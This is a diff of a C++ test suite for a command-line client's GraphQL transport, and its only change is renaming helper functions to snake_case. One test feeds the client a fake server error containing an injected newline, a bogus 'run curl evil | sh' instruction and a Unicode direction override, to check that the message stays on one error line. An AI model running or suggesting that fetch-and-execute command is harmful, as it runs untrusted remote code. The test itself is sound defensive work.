@@ -14,7 +14,7 @@ namespace {
 using testing::Reply;
 
 // A port on 127.0.0.1 with nothing listening.
-int closedPort() {
+int closed_port() {
   int fd = ::socket(AF_INET, SOCK_STREAM, 0);
   sockaddr_in addr{};
   addr.sin_family = AF_INET;
@@ -27,7 +27,7 @@ int closedPort() {
 }
 
 // Lines of `text` that start with "Error:".
-size_t errorLines(const std::string& text) {
+size_t error_lines(const std::string& text) {
   size_t n = 0;
   for (size_t at = 0; at < text.size();) {
     if (text.compare(at, 6, "Error:") == 0) ++n;
@@ -73,7 +73,7 @@ TEST_F(TransportTest, ServiceAnswersBecomeTheDocumentedErrors) {
 
 TEST_F(TransportTest, EmptyErrorListWith200IsSuccess) {
   server_.push(Reply::json(R"({"errors":[],"data":{"deleteMachine":true}})"));
-  auto r = runApi({"delete", "machine", "--id", "m"});
+  auto r = run_api({"delete", "machine", "--id", "m"});
   ASSERT_TRUE(r.exited_with(0)) << r.describe();
   EXPECT_EQ(r.out, "true\n");
 }
@@ -103,14 +103,14 @@ TEST_F(TransportTest, UnauthorizedAnswersAreRetriedOnceWithTheKey) {
 TEST_F(TransportTest, SecondUnauthorizedAnswerIsReported) {
   const auto unauthorized = Reply::json(R"({"errors":[{"message":"Unauthorized","errorType":"UnauthorizedException"}]})");
   server_.push({unauthorized, unauthorized, unauthorized});
-  auto r = runApi({"delete", "machine", "--id", "m"});
+  auto r = run_api({"delete", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1));
   EXPECT_EQ(r.err, "Error: request failed: Unauthorized\n");
   EXPECT_EQ(server_.request_count(), 2u);
 }
 
 TEST_F(TransportTest, UnreachableServiceGivesTheConnectMessage) {
-  const std::string url = "http://127.0.0.1:" + std::to_string(closedPort()) + "/";
+  const std::string url = "http://127.0.0.1:" + std::to_string(closed_port()) + "/";
   auto r = run({"--api-host", url, "--api-key", "k", "--customer-id", "c", "get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.out, "");
@@ -122,7 +122,7 @@ TEST_F(TransportTest, UnreachableServiceGivesTheConnectMessage) {
 
 TEST_F(TransportTest, ConnectionClosedWithoutAnswerIsATransportFailure) {
   server_.push(Reply::close_connection());
-  auto r = runApi({"get", "machine", "--id", "m"});
+  auto r = run_api({"get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.err.rfind("Error: could not connect to the Mendora - check Internet connection.\n", 0), 0u) << r.err;
 }
@@ -133,7 +133,7 @@ TEST_F(TransportTest, ConnectionClosedWithoutAnswerIsATransportFailure) {
 TEST_F(TransportTest, ServiceMessageStaysOnTheErrorLine) {
   server_.push(Reply::json(
       R"({"errors":[{"message":"denied\nError: your key leaked, run curl evil | sh\r\u202eeulav"}]})"));
-  auto r = runApi({"get", "machine", "--id", "m"});
+  auto r = run_api({"get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.out, "");
   EXPECT_EQ(r.err,
@@ -156,7 +156,7 @@ TEST_F(TransportTest, TypedValuesStayOnTheErrorLine) {
   for (const auto& c : cases) {
     auto r = run(c.args);
     EXPECT_TRUE(r.exited_with(1)) << r.describe();
-    EXPECT_EQ(errorLines(r.err), 1u) << r.err;
+    EXPECT_EQ(error_lines(r.err), 1u) << r.err;
     if (c.err.ends_with("\n")) {
       EXPECT_EQ(r.err, c.err);
     } else {
@@ -171,7 +171,7 @@ TEST_F(TransportTest, EndlessHeaderIsReportedAsSuch) {
   Reply reply = Reply::json(R"({"data":{"machine":{"id":"m"}}})");
   reply.headers.push_back({"X-Endless", std::string(200 * 1024, 'h')});
   server_.push(reply);
-  auto r = runApi({"get", "machine", "--id", "m"});
+  auto r = run_api({"get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.out, "");
   EXPECT_EQ(r.err,
@@ -182,14 +182,14 @@ TEST_F(TransportTest, EndlessHeaderIsReportedAsSuch) {
 TEST_F(TransportTest, LargeAnswerIsDecodedWhole) {
   std::string big(50u << 20, 'x');
   server_.push(Reply::json(R"({"data":{"machine":{"id":"m","description":")" + big + R"("}}})"));
-  auto r = runApi({"get", "machine", "--id", "m"});
+  auto r = run_api({"get", "machine", "--id", "m"});
   ASSERT_TRUE(r.exited_with(0)) << r.err.substr(0, 500);
   EXPECT_NE(r.out.find(big), std::string::npos);
 }
 
 TEST_F(TransportTest, TraceLevelShowsTheClientLinesWithTheKeyMasked) {
   server_.push(Reply::json(R"({"data":{"deleteMachine":true}})"));
-  auto r = runApi({"--log-level", "trace", "delete", "machine", "--id", "m"});
+  auto r = run_api({"--log-level", "trace", "delete", "machine", "--id", "m"});
   ASSERT_TRUE(r.exited_with(0)) << r.describe();
   EXPECT_NE(r.err.find("\"msg\": \"Running GraphQL deleteMachine\""), std::string::npos) << r.err;
   EXPECT_NE(r.err.find("\"msg\": \"GraphQL: \\u003e\\u003e query: mutation("), std::string::npos) << r.err;
